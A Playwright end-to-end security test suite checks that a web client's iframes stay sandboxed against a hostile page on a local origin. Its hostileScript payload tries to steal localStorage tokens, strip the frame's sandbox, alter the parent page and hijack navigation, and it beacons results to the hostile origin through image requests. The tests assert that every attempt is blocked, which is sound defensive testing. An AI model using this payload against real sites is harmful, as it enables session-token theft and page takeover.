import { after, afterEach, before, describe, it } from 'node:test'
import assert from 'node:assert/strict'
import type { Page } from 'playwright-core'
import { LOGIN } from '../src/api/login'
import { PHONE, allowFindings, startHarness, type Harness } from './harness'
import { DEMO, freshPhone, onHome, submitSignIn, type Phone } from './roadKit'
import { startHostile, type Hostile } from './hostileSite'

// The client against a hostile site on another loopback origin: framed links, a page of the client's
// own origin in a frame, and a frame inside server content. Nothing of the hostile page may run in the client's
// page, reach its storage or navigate it, and the token never leaves for the hostile site.

interface Attempt {
  url: string
  referer: string
}

/** The script of the hostile page: it reports to `origin` whatever it manages to do. */
const hostileScript = (origin: string) => `
  const report = (what, value) => { new Image().src = '${origin}/report?' + new URLSearchParams({ what, value: String(value) }) }
  report('ran', location.href)
  try { alert('hostile') } catch (e) { report('alert-blocked', e.name) }
  try { report('parent-token', parent.localStorage.getItem('save_cookie')) } catch (e) { report('parent-storage-blocked', e.name) }
  try { report('own-token', localStorage.getItem('save_cookie')) } catch (e) { report('own-storage-blocked', e.name) }
  try {
    const frame = window.frameElement
    if (frame) { frame.removeAttribute('sandbox'); report('frame-element', 'unsandboxed') } else report('frame-element', 'none')
  } catch (e) { report('frame-element-blocked', e.name) }
  try { parent.document.title = 'owned'; report('parent-dom', 'reached') } catch (e) { report('parent-dom-blocked', e.name) }
  try { top.location.href = '${origin}/took-over.html' } catch (e) { report('top-blocked', e.name) }
`
const hostilePage = (origin: string) =>
  `<!doctype html><html><body><h1>请重新登录</h1><script>${hostileScript(origin)}</script></body></html>`

const tokenOf = (page: Page) =>
  page.evaluate(() => {
    const record = JSON.parse(localStorage.getItem('app.activity.frist.user.token') || '{}')
    return String(record.accessToken || '')
  })

describe(`a hostile site beside the client (${PHONE.name})`, () => {
  let h: Harness
  let hostile: Hostile
  let phone: Phone | undefined
  let dialogs: string[] = []
  // what the phone sent, or tried to send, to the hostile site: Chromium blocks a beacon from an opaque origin
  // to a loopback address, but the attempt shows what the script could do
  let attempts: Attempt[] = []

  before(async () => {
    h = await startHarness()
    hostile = await startHostile((path, origin) =>
      path.startsWith('/page.html') ? hostilePage(origin) : null,
    )
  })
  afterEach(async () => {
    await phone?.close()
    phone = undefined
  })
  after(async () => {
    await hostile?.close()
    await h?.close()
  })

  async function newPhone(): Promise<Phone> {
    const p = await freshPhone(h)
    dialogs = []
    attempts = []
    p.context.on('request', (request) => {
      if (request.url().startsWith(hostile.origin))
        attempts.push({ url: request.url(), referer: request.headers().referer ?? '' })
    })
    p.page.on('dialog', (dialog) => {
      dialogs.push(dialog.message())
      void dialog.dismiss()
    })
    return p
  }

  async function signedIn(p: Phone, start = '/login'): Promise<string> {
    await p.open(start)
    await submitSignIn(p.page, 'demo', DEMO.password)
    await onHome(p.page)
    return tokenOf(p.page)
  }

  /** What the framed hostile page reported, in order. */
  function reports(): { what: string; value: string }[] {
    return attempts
      .filter((entry) => entry.url.startsWith(hostile.origin + '/report?'))
      .map((entry) => {
        const query = new URL(entry.url).searchParams
        return { what: query.get('what') ?? '', value: query.get('value') ?? '' }
      })
  }

  async function waitForReport(what: string) {
    // the hostile page reports through pictures that the test's route answers with nothing
    allowFindings('picture', hostile.origin + '/report?')
    for (let i = 0; i < 50; i++) {
      if (reports().some((entry) => entry.what === what)) return
      await new Promise((done) => setTimeout(done, 100))
    }
    assert.fail(`the framed page never reported "${what}"`)
  }

  /** The token went nowhere near the hostile site: not in an address, not in a referrer. */
  function assertTokenStayed(token: string) {
    assert.notEqual(token, '')
    for (const entry of [...attempts, ...hostile.seen]) {
      assert.ok(!entry.url.includes(token) && !entry.referer.includes(token), `token leaked: ${entry.url}`)
    }
  }

  it('frames nothing for a sign-in redirect to the redirect page, nor for its typed address', async () => {
    phone = await newPhone()
    const page = phone.page
    const before = hostile.seen.length
    const outside = hostile.origin + '/page.html'
    const link = '/rurl?url=' + encodeURIComponent(outside) + '&title=' + encodeURIComponent('请重新登录')
    const token = await signedIn(phone, '/login?redirect=' + encodeURIComponent(link))
    assert.equal(await page.locator('iframe').count(), 0)

    await page.evaluate((hash) => (location.hash = hash), '#' + link)
    await page.locator('.the-rurl-invalid').waitFor()
    assert.equal(await page.locator('iframe').count(), 0)
    assert.equal(await page.locator('.view-header-title').innerText(), '')
    await page.waitForTimeout(300)
    assert.equal(hostile.seen.length, before, 'the hostile page was loaded')
    assert.deepEqual(attempts, [])
    assert.deepEqual(dialogs, [])
    assertTokenStayed(token)
  })

  it('confirms no PC sign-in for a sign-in redirect or a typed address', async () => {
    phone = await newPhone()
    const page = phone.page
    const confirms: string[] = []
    page.on('request', (request) => {
      if (new URL(request.url()).pathname.endsWith('/' + LOGIN.pcLoginConfirm)) confirms.push(request.url())
    })
    await signedIn(phone, '/login?redirect=' + encodeURIComponent('/pclogin?id=pc-attack-1'))
    assert.equal(await page.evaluate(() => location.hash), '#/home')
    await page.evaluate(() => (location.hash = '#/pclogin?id=pc-attack-1'))
    await page.locator('.pc-login-refused').waitFor()
    assert.equal(await page.locator('.pc-login-main').count(), 0)
    assert.deepEqual(confirms, [])
  })

  it("runs a page of the client's own origin without its rights when a page of the client frames it", async () => {
    phone = await newPhone()
    const page = phone.page
    // a page served from the client's own origin that tries what an injected script would
    const ownPage = h.server.url + '/help/evil.html'
    await page.route(ownPage, (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: hostilePage(hostile.origin) }),
    )
    const token = await signedIn(phone)
    const title = await page.title()
    // as a page of the client opens the redirect page
    await page.evaluate(
      (url) =>
        (
          window as unknown as { kvbVue: { $router: { push: (to: unknown) => Promise<unknown> } } }
        ).kvbVue.$router.push({ name: 'TheRurl', state: { theRurl: { url, title: '帮助' } } }),
      ownPage,
    )
    const frame = page.locator('iframe.the-rurl-frame')
    await frame.waitFor({ state: 'attached' })
    assert.equal(await frame.getAttribute('sandbox'), 'allow-scripts allow-forms allow-modals')
    await waitForReport('top-blocked')
    const reported = reports()
    const did = new Set(reported.map((entry) => entry.what))
    for (const blocked of ['parent-storage-blocked', 'own-storage-blocked', 'parent-dom-blocked'])
      assert.ok(did.has(blocked), `${blocked} missing: ${JSON.stringify(reported)}`)
    assert.ok(!did.has('parent-token') && !did.has('own-token') && !did.has('parent-dom'))
    assert.ok(!reported.some((entry) => entry.value === 'unsandboxed'))
    assert.equal(await frame.getAttribute('sandbox'), 'allow-scripts allow-forms allow-modals')
    assert.equal(await page.title(), title)
    assert.ok(page.url().startsWith(h.server.url), 'the client was navigated away')
    assertTokenStayed(token)
  })

  it('lets a frame of server content play but neither reach, alert nor navigate the client', async () => {
    phone = await newPhone()
    const page = phone.page
    const token = await signedIn(phone)
    await page.evaluate((src) => {
      const root = (window as unknown as { kvbVue: { xssFilter: (html: string, mode: string) => string } })
        .kvbVue
      const box = document.createElement('div')
      box.id = 'e2e-content'
      box.innerHTML = root.xssFilter(`<p>课程介绍</p><iframe src="${src}" width="100%"></iframe>`, 'content')
      document.body.appendChild(box)
    }, hostile.origin + '/page.html')
    const frame = page.locator('#e2e-content iframe')
    assert.equal(await frame.getAttribute('sandbox'), 'allow-scripts allow-same-origin')
    assert.equal(await frame.getAttribute('referrerpolicy'), 'no-referrer')
    await waitForReport('top-blocked')
    const did = new Set(reports().map((entry) => entry.what))
    // its own storage is its own: only the client's is out of reach
    assert.ok(did.has('ran') && did.has('parent-storage-blocked') && did.has('parent-dom-blocked'))
    assert.ok(!did.has('parent-token') && !did.has('parent-dom'))
    assert.deepEqual(dialogs, [])
    assert.ok(page.url().startsWith(h.server.url), 'the client was navigated away')
    assert.ok(!hostile.seen.some((entry) => entry.url.startsWith('/took-over')))
    assertTokenStayed(token)
  })
})
